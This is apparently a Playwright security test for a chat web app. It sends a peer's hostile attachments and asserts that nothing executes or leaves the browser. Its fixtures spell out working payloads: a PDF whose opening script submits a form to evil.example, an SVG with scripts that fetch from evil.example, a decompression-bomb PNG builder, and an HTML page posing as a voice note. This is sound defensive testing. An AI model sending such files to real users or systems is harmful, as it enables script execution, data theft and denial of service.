// What a hostile peer sends, drawn by the exported app in Chromium with the real renderers: a PDF
// whose opening runs a script and sends a form away, an SVG picture with scripts, and a PNG that
// inflates to 60000 × 60000 pixels, a "voice note" that is a page. Nothing runs, nothing leaves, and the
// chat goes on.
import * as zlib from 'node:zlib';
import { test, expect, type Page } from '@playwright/test';
import { signUpPeer } from './peer';
import { acceptRequest, appServer, signUp } from './webApp';

const server = appServer();

const HOSTILE_PDF = Buffer.from(
  '%PDF-1.4\n' +
    '1 0 obj<</Type/Catalog/Pages 2 0 R/OpenAction 4 0 R/Names<</JavaScript<</Names[(x) 4 0 R]>>>>>>endobj\n' +
    '2 0 obj<</Type/Pages/Kids[3 0 R]/Count 1>>endobj\n' +
    '3 0 obj<</Type/Page/Parent 2 0 R/MediaBox[0 0 200 100]/Annots[5 0 R]/AA<</O 4 0 R>>>>endobj\n' +
    '4 0 obj<</S/JavaScript/JS(app.alert\\("owned"\\); this.submitForm\\("https://evil.example/steal"\\);)>>endobj\n' +
    '5 0 obj<</Type/Annot/Subtype/Link/Rect[0 0 200 100]/A<</S/URI/URI(javascript:alert\\(1\\))>>>>endobj\n' +
    'trailer<</Root 1 0 R>>\n%%EOF\n',
);

const SVG = Buffer.from(
  '<svg xmlns="http://www.w3.org/2000/svg" width="40" height="40" onload="alert(1)"><script>alert(2); fetch("https://evil.example/svg")</script>' +
    '<rect width="40" height="40" fill="red"/></svg>',
);

/** The zlib stream of 60000 rows of 60000 one-bit pixels: half a megabyte that inflates to 450 MB. */
function blankRows(side: number): Promise<Buffer> {
  const row = Buffer.alloc(1 + side / 8);
  const deflate = zlib.createDeflate({ level: 9 });
  const out: Buffer[] = [];
  deflate.on('data', (c: Buffer) => out.push(c));
  const done = new Promise<Buffer>((resolve, reject) => {
    deflate.on('end', () => resolve(Buffer.concat(out)));
    deflate.on('error', reject);
  });
  for (let y = 0; y < side; y++) deflate.write(row);
  deflate.end();
  return done;
}

function chunk(type: string, data: Buffer): Buffer {
  const length = Buffer.alloc(4);
  length.writeUInt32BE(data.length);
  const body = Buffer.concat([Buffer.from(type, 'latin1'), data]);
  const crc = Buffer.alloc(4);
  crc.writeUInt32BE(zlib.crc32(body));
  return Buffer.concat([length, body, crc]);
}

/** A valid PNG of 60000 × 60000 pixels, 14 GB as a bitmap. */
async function vastPng(): Promise<Buffer> {
  const ihdr = Buffer.alloc(13);
  ihdr.writeUInt32BE(60000, 0);
  ihdr.writeUInt32BE(60000, 4);
  ihdr.set([1, 0, 0, 0, 0], 8);
  const signature = Buffer.from([0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a]);
  return Buffer.concat([signature, chunk('IHDR', ihdr), chunk('IDAT', await blankRows(60000)), chunk('IEND', Buffer.alloc(0))]);
}

const bubble = (page: Page, text: string) => page.locator('[data-testid^="bubble-"]').filter({ hasText: text });

/** A reload starts at the chat list; a tap opens Frank's chat again. */
async function backToChat(page: Page): Promise<void> {
  await page.reload();
  await page.locator('[data-testid^="chat-"]').filter({ hasText: 'Frank' }).click({ timeout: 30_000 });
}

test('a PDF with an opening script, an SVG with scripts and a PNG of 60000 × 60000 pixels from a peer: drawn or refused, nothing run, nothing sent away', async ({ browser }) => {
  const page = await server.openApp(browser);
  const dialogs: string[] = [];
  const away: string[] = [];
  page.on('dialog', (d) => {
    dialogs.push(d.message());
    void d.dismiss();
  });
  page.context().on('request', (r) => {
    if (r.url().includes('evil.example')) away.push(r.url());
  });
  await signUp(page, 'erin', { displayName: 'Erin' });

  const frank = await signUpPeer(server.url, 'frank', 'Frank');
  try {
    const to = await frank.find('erin');
    await frank.sendFile(to, { type: 'file', name: 'invoice.pdf', mime: 'application/pdf', bytes: HOSTILE_PDF });
    await frank.sendFile(to, { type: 'image', name: 'cat.svg', mime: 'image/svg+xml', bytes: SVG });
    await frank.sendFile(to, { type: 'image', name: 'vast.png', mime: 'image/png', bytes: await vastPng() });
    await frank.sendFile(to, { type: 'audio', name: 'voice-1.m4a', mime: 'audio/mp4', bytes: Buffer.from('<html><script>alert(3)</script></html>') });
    await frank.sendText(to, 'all sent');

    // a stranger's files wait in a request until it is accepted
    await acceptRequest(page, 'Frank');
    await expect(bubble(page, 'all sent')).toBeVisible({ timeout: 30_000 });

    // the PDF: drawn by the inline renderer, its script not run and its link not made
    const pdf = bubble(page, 'invoice.pdf');
    await expect(pdf).not.toContainText('downloading', { timeout: 30_000 });
    await pdf.getByText('invoice.pdf').click();
    const frame = page.frameLocator('iframe');
    await expect(frame.locator('#pages canvas')).toHaveCount(1, { timeout: 20_000 });
    await expect(frame.locator('#status')).toBeHidden();
    await expect(frame.locator('a, form, input')).toHaveCount(0);
    await backToChat(page);

    // the two pictures: each bubble draws its square from the file (the vast one stays blank), and each opens in the photo viewer
    // the "voice note" that is no audio: its player says so, and nothing in it runs
    const voice = page.locator('[data-testid^="bubble-"]').filter({ has: page.getByRole('button', { name: 'Play' }) });
    await voice.getByRole('button', { name: 'Play' }).click({ timeout: 30_000 });
    await expect(voice.getByText("This voice note can't be played.")).toBeVisible({ timeout: 15_000 });

    const pictures = page.locator('[data-testid^="bubble-"]').filter({ hasNotText: /all sent|invoice\.pdf|0:0/ });
    await expect(pictures).toHaveCount(2, { timeout: 30_000 });
    await expect(page.locator('[data-testid^="bubble-"] img')).not.toHaveCount(0);
    for (const i of [0, 1]) {
      await pictures.nth(i).click({ position: { x: 115, y: 100 } });
      await expect(page.frameLocator('iframe').locator('img')).toHaveCount(1, { timeout: 15_000 });
      await backToChat(page);
    }

    // the app still answers: a text sent now shows in the chat
    await frank.sendText(to, 'still there?');
    await expect(bubble(page, 'still there?')).toBeVisible({ timeout: 15_000 });
    expect(dialogs).toEqual([]);
    expect(away).toEqual([]);
  } finally {
    frank.close();
  }
});
